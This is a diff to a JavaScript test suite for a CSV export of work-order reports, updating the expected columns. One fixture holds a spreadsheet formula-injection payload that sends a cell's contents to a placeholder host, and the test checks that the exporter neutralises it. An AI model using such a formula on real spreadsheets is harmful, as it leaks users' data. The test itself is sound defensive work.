@@ -65,7 +65,9 @@ describe('csvField', () => {
   });
 
   test('an empty list is the header alone', () => {
-    expect(reportsCsv([])).toBe('\uFEFFBroj naloga,Datum,Gradilište,Radnik,Sati,Materijal,Iznos za naplatu,Naplaćeno\r\n');
+    expect(reportsCsv([])).toBe(
+      '\uFEFFBroj naloga,Datum,Gradilište,Radnik,Sati,Materijal,Vrijednost materijala,Stavke bez cijene,Iznos za naplatu,Naplaćeno,Status\r\n',
+    );
   });
 });
 
@@ -80,8 +82,11 @@ test('a report with formulas in its texts stays a valid file whose cells read as
       { naziv_materijala: '=HYPERLINK("http://x.example/?"&A2,"Klik")', kolicina: 2, jedinica: 'kom' },
       { naziv_materijala: 'Kabl', kolicina: 1.5, jedinica: 'm' },
     ],
+    vrijednost: 7.5,
+    bez_cijene: 1,
     iznos_za_naplatu: 120,
     naplaceno: 1,
+    status: 'SPREMAN_ZA_FAKTURU',
   };
   const rows = readCsv(reportsCsv([report]).slice(1));
   expect(rows).toHaveLength(2);
@@ -92,7 +97,10 @@ test('a report with formulas in its texts stays a valid file whose cells read as
     "'-Marko",
     '7.5',
     '\'=HYPERLINK("http://x.example/?"&A2,"Klik") 2 kom; Kabl 1.5 m',
+    '7.50',
+    '1',
     '120.00',
     'da',
+    'SPREMAN_ZA_FAKTURU',
   ]);
 });
